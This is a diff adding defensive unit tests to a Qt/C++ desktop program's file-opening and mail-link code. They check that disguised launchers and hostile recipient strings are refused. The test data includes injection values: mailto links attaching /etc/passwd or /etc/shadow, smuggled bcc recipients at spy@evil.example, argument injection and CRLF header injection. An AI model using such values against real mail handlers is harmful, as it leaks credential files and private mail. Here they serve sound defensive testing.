@@ -142,6 +142,18 @@ TEST_F(Shell, ProgramsNamedInRecordsAreNeverOpened)
         makeFile(QStringLiteral("setup.exe"), "MZ\x90\x00"),
         QStringLiteral("/bin/sh"),
         QStringLiteral("file:///bin/sh"),
+        // Launchers and installers of kinds no deny-list knows.
+        makeFile(QStringLiteral("app.jnlp"), "<jnlp><application-desc main-class=\"X\"/></jnlp>"),
+        makeFile(QStringLiteral("app.flatpakref"), "[Flatpak Ref]\nName=x\n"),
+        makeFile(QStringLiteral("app.snap"), "hsqs"),
+        makeFile(QStringLiteral("app.msix"), "PK"),
+        makeFile(QStringLiteral("Factura"), "%PDF-1.4\n"),
+        // A document's name on a program's content.
+        makeFile(QStringLiteral("leeme.txt"), "#!/bin/sh\ntouch pwned\n"),
+        makeFile(QStringLiteral("Factura.pdf.desktop"), "[Desktop Entry]\nType=Application\nExec=touch pwned\n"),
+        // A document link that is a mail link carrying more than addresses.
+        QStringLiteral("mailto:a@x.es?attach=/etc/passwd"),
+        QStringLiteral("mailto:a@x.es',bcc='spy@evil.example"),
     };
     for (const QString &t : targets) {
         m_desktop.errors.clear();
@@ -150,6 +162,31 @@ TEST_F(Shell, ProgramsNamedInRecordsAreNeverOpened)
         EXPECT_EQ(m_desktop.errors[0], t + QStringLiteral(" : No association for specified file. Status (31)"));
     }
     EXPECT_TRUE(m_desktop.urls.isEmpty());
+}
+
+// The kinds the program writes and opens, and those records link to, reach
+// the desktop.
+TEST_F(Shell, KnownDocumentKindsAreOpened)
+{
+    const std::pair<const char *, QByteArray> documents[] = {
+        {"Factura 1.PDF", "%PDF-1.4\n"},
+        {"Listado.xlsx", "PK\x03\x04"},
+        {"Listado.xls", "\xd0\xcf\x11\xe0"},
+        {"Exportado.txt", "Codigo\tNombre\r\n1\tUno\r\n"},
+        {"Clientes.csv", "1;Uno\r\n"},
+        {"Carta.docx", "PK\x03\x04"},
+        {"Factura-e.xml", "<?xml version=\"1.0\"?><Facturae/>"},
+        {"Foto.jpg", "\xff\xd8\xff\xe0"},
+        {"Plano.png", "\x89PNG\r\n\x1a\n"},
+    };
+    for (const auto &[name, content] : documents) {
+        m_desktop.urls.clear();
+        const QString path = makeFile(QString::fromUtf8(name), content);
+        EXPECT_EQ(ShellOpen(QStringLiteral("Open"), path, QString(), QString(), 1, true), 42) << name;
+        ASSERT_EQ(m_desktop.urls.size(), 1) << name;
+        EXPECT_EQ(m_desktop.urls[0], QUrl::fromLocalFile(path));
+    }
+    EXPECT_TRUE(m_desktop.errors.isEmpty());
 }
 
 TEST_F(Shell, ShellErrorsAreShownWhenAsked)
@@ -163,7 +200,7 @@ TEST_F(Shell, ShellErrorsAreShownWhenAsked)
     EXPECT_EQ(m_desktop.errors.size(), 1); // not shown when not asked
 
     m_desktop.openResult = false; // no program for the file
-    const QString doc = makeFile(QStringLiteral("x.qqq"), "data");
+    const QString doc = makeFile(QStringLiteral("x.pdf"), "%PDF-1.4\n");
     EXPECT_EQ(ShellOpen(QStringLiteral("Open"), doc, QString(), QString(), 1, true), 31);
     EXPECT_EQ(m_desktop.errors.value(1), doc + QStringLiteral(" : No association for specified file. Status (31)"));
 
@@ -213,13 +250,71 @@ TEST_F(Shell, MailLinksAreEncoded)
     // Only a subject, without a body: the address alone.
     EXPECT_EQ(MailToLink(QStringLiteral("a@b.es"), QStringLiteral("x")), QStringLiteral("mailto:a@b.es"));
 
-    OpenMailTo(QStringLiteral("x@y.es?attach=/etc/passwd&body=hi #x"));
-    ASSERT_EQ(m_desktop.urls.size(), 1);
-    const QUrl url = m_desktop.urls[0];
+    // What reaches the link builder is still encoded whole.
+    const QUrl url(MailToLink(QStringLiteral("x@y.es?attach=/etc/passwd&body=hi #x")), QUrl::StrictMode);
     EXPECT_EQ(url.scheme(), QStringLiteral("mailto"));
     EXPECT_FALSE(url.hasQuery());
     EXPECT_FALSE(url.hasFragment());
     EXPECT_EQ(url.path(), QStringLiteral("x@y.es?attach=/etc/passwd&body=hi #x"));
+
+    // The ";" list of a card's two addresses becomes the link's list.
+    OpenMailTo(QStringLiteral("ana@empresa.es; josé@empresa.es"));
+    ASSERT_EQ(m_desktop.urls.size(), 1);
+    EXPECT_EQ(
+        m_desktop.urls[0].toString(QUrl::FullyEncoded), QStringLiteral("mailto:ana@empresa.es,jos%C3%A9@empresa.es"));
+    EXPECT_TRUE(m_desktop.errors.isEmpty());
+}
+
+// The desktop's handler of mail links decodes what the program encodes, so
+// a stored address that is not one plain address never reaches it: neither
+// through a link nor through xdg-email, as recipient, copy or blind copy.
+TEST_F(Shell, RecipientsThatAreNoPlainAddressAreRefusedBeforeComposing)
+{
+    const char *const hostile[] = {
+        "cliente@example.es',bcc='spy@evil.example',attachment='/ruta/cert.p12',cc='x@example.es",
+        "cliente@example.es\"",
+        "uno@example.es, dos@example.es",
+        "Cliente <cliente@example.es>",
+        "cliente@example.es attachment=/etc/passwd",
+        "x@y.es?attach=/etc/passwd",
+        "cliente%27@example.es",
+        "cliente@example.es\nBcc: spy@evil.example",
+        "--attach=/etc/shadow",
+    };
+    for (const char *text : hostile) {
+        const QString address = QString::fromUtf8(text);
+        SCOPED_TRACE(text);
+        FakeDesktop desktop;
+        OpenMailTo(QStringLiteral("bien@example.es;") + address);
+        EXPECT_TRUE(desktop.urls.isEmpty());
+        ASSERT_EQ(desktop.errors.size(), 1);
+        EXPECT_TRUE(desktop.errors[0].startsWith(QStringLiteral("No se prepara el correo: \"")))
+            << desktop.errors[0].toStdString();
+        for (int slot = 0; slot < 3; ++slot) {
+            const QString to = slot == 0 ? address : QString();
+            const QString cc = slot == 1 ? address : QString();
+            const QString bcc = slot == 2 ? address : QString();
+            EXPECT_THROW(SendMail(false, to, cc, QStringLiteral("Factura"), QString(), QString(), bcc), EfwException);
+        }
+        EXPECT_TRUE(desktop.programs.isEmpty());
+    }
+
+    // A subject is one line of text.
+    for (const char *subject : {"Factura\r\nBcc: spy@evil.example", "Factura\x01", "Factura\u2028Bcc: x@y.es"}) {
+        SCOPED_TRACE(subject);
+        FakeDesktop desktop;
+        try {
+            SendMail(false, QStringLiteral("a@b.es"), QString(), QString::fromUtf8(subject), QString(), QString());
+            ADD_FAILURE() << "not refused";
+        } catch (const EfwException &e) {
+            EXPECT_EQ(e.message(),
+                QStringLiteral("No se prepara el correo: el asunto no puede contener saltos de línea ni otros"
+                               " caracteres de control."));
+        }
+        OpenMailTo(QStringLiteral("a@b.es"), QString::fromUtf8(subject), QStringLiteral("Cuerpo"));
+        EXPECT_EQ(desktop.errors.size(), 1);
+        EXPECT_TRUE(desktop.programs.isEmpty() && desktop.urls.isEmpty());
+    }
 }
 
 TEST_F(Shell, SendMailPassesAnArgumentListForReview)
@@ -233,7 +328,8 @@ TEST_F(Shell, SendMailPassesAnArgumentListForReview)
             QStringLiteral("Adjunto"), QStringLiteral("--attach"), QStringLiteral("/tmp/Factura 12.pdf"),
             QStringLiteral("mailto:a@x.es,b@y.es")}));
 
-    // Hostile recipients stay inside the link; relative attachments become absolute.
+    // Hostile recipients stay inside the link the builder writes (SendMail
+    // refuses them first); relative attachments become absolute.
     const QStringList args = SendMailArguments(QStringLiteral("--attach=/etc/shadow;x@y.es?cc=z@w.es"), QString(),
         QStringLiteral("S"), QString(), QStringLiteral("-rf"));
     EXPECT_EQ(args.last(), QStringLiteral("mailto:--attach%3D%2Fetc%2Fshadow,x@y.es%3Fcc%3Dz@w.es"));
